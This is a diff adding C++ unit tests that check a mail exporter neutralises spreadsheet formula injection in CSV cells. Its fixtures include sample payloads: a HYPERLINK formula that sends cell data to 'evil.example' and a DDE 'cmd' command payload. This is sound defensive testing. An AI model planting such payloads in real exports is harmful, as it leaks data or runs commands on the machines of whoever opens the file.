@@ -3,6 +3,7 @@
 #include "TestSupport.h"
 #include "platform/Exception.h"
 #include "project/ExportTestSupport.h"
+#include "text/CSV.Reader.h"
 #include "text/CsvTestSupport.h"
 
 #include <QDir>
@@ -131,6 +132,82 @@ TEST(TCSVExporter, CodePageAndLineFeedIndexesOutsideTheRangeBecomeZero)
     EXPECT_FALSE(bytes.startsWith("\xEF\xBB\xBF"));
     EXPECT_TRUE(bytes.contains("\"line1\nline2\"\r\n"));
 }
+
+// ---------------------------------------------------------------------------
+// Cells that a spreadsheet would run as formulas
+// ---------------------------------------------------------------------------
+
+struct FormulaRow {
+    const char* Name;
+    // Header values and body of the mail; nullptr keeps the plain one.
+    const char* From;
+    const char* To;
+    const char* Subject;
+    const char* Body;
+    qsizetype BodySize;
+    // The cells that differ from those of the plain mail, by column.
+    std::vector<std::pair<int, const char16_t*>> Cells;
+};
+
+class CsvFormulaCell : public testing::TestWithParam<FormulaRow> {};
+
+// Read back through the program's own CSV reader, as a table the
+// apostrophe is the only change: in front of the cells that start a
+// formula once the writer has cleaned them, nowhere else.
+TEST_P(CsvFormulaCell, GetsAnApostropheOnlyWhereMailTextWouldStartAFormula)
+{
+    UseTokyoTime();
+    const FormulaRow& row = GetParam();
+    QByteArray mail = "From: " + QByteArray(row.From ? row.From : "a@example.com") + "\nTo: "
+        + QByteArray(row.To ? row.To : "b@example.com") + "\nSubject: "
+        + QByteArray(row.Subject ? row.Subject : "plain") + "\n\n"
+        + (row.Body ? QByteArray(row.Body, row.BodySize) : QByteArray("body"));
+    TScratchFolder out;
+    TFakeMailSource source("/stores/Inbox.mbx", {MailLines(mail)});
+    ExportAll(*Exporter(out / "a.csv"), source);
+
+    QStringList expected = {"plain", "a@example.com", "", "a@example.com", "b@example.com", "",
+                            "b@example.com", "1899/12/30 0:00:00", "body"};
+    for (const auto& [column, cell] : row.Cells)
+        expected[column] = Text(cell);
+    TCsv csv;
+    ASSERT_TRUE(csv.LoadFromFile(out / "a.csv")) << S(csv.FErrorMessage);
+    ASSERT_EQ(csv.GetRowSize(), 2);
+    EXPECT_EQ(csv.GetRow(0), kHeader);
+    EXPECT_EQ(csv.GetRow(1), expected);
+}
+
+#define BODY(text) text, qsizetype(sizeof(text) - 1)
+
+INSTANTIATE_TEST_SUITE_P(
+    Cells, CsvFormulaCell,
+    testing::Values(
+        FormulaRow{"HyperlinkInTheSubject", nullptr, nullptr,
+                   "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", BODY("body"),
+                   {{0, u"'=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"}}},
+        FormulaRow{"CommandInTheSubject", nullptr, nullptr, "+cmd|' /C calc'!A0", BODY("body"),
+                   {{0, u"'+cmd|' /C calc'!A0"}}},
+        FormulaRow{"SenderAndItsName", "@SUM(1+1) <a@example.com>", nullptr, nullptr, BODY("body"),
+                   {{1, u"'@SUM(1+1) <a@example.com>"}, {2, u"'@SUM(1+1)"}}},
+        FormulaRow{"SenderAddress", "=1+1@example.com", nullptr, nullptr, BODY("body"),
+                   {{1, u"'=1+1@example.com"}, {3, u"'=1+1@example.com"}}},
+        FormulaRow{"RecipientsAndTheirName", nullptr, "-2+3 <c@example.com>, d@example.com", nullptr,
+                   BODY("body"),
+                   {{4, u"'-2+3 <c@example.com>, d@example.com"}, {5, u"'-2+3"}, {6, u"c@example.com"}}},
+        FormulaRow{"Body", nullptr, nullptr, nullptr, BODY("-1+1\nsecond line"), {{8, u"'-1+1\nsecond line"}}},
+        // The writer removes NUL, so the cell as written starts with "=".
+        FormulaRow{"BodyAfterANul", nullptr, nullptr, nullptr, BODY("\0=1+1"), {{8, u"'=1+1"}}},
+        FormulaRow{"BodyAfterBlanksAndATab", nullptr, nullptr, nullptr, BODY("  \t=1+1"), {{8, u"'  \t=1+1"}}},
+        FormulaRow{"BodyAfterALineBreak", nullptr, nullptr, nullptr, BODY("\n@A1"), {{8, u"'\n@A1"}}},
+        // Left as they are: the sign later in the cell, a cell already
+        // starting with an apostrophe, blanks alone.
+        FormulaRow{"SignsInside", nullptr, "x-y <b@example.com>", "Re: a=b", BODY("1+1=2"),
+                   {{0, u"Re: a=b"}, {4, u"x-y <b@example.com>"}, {5, u"x-y"}, {8, u"1+1=2"}}},
+        FormulaRow{"ApostropheAlready", nullptr, nullptr, "'=1", BODY("  \tplain"),
+                   {{0, u"'=1"}, {8, u"  \tplain"}}}),
+    [](const testing::TestParamInfo<FormulaRow>& info) { return std::string(info.param.Name); });
+
+#undef BODY
 
 // ---------------------------------------------------------------------------
 // Appending
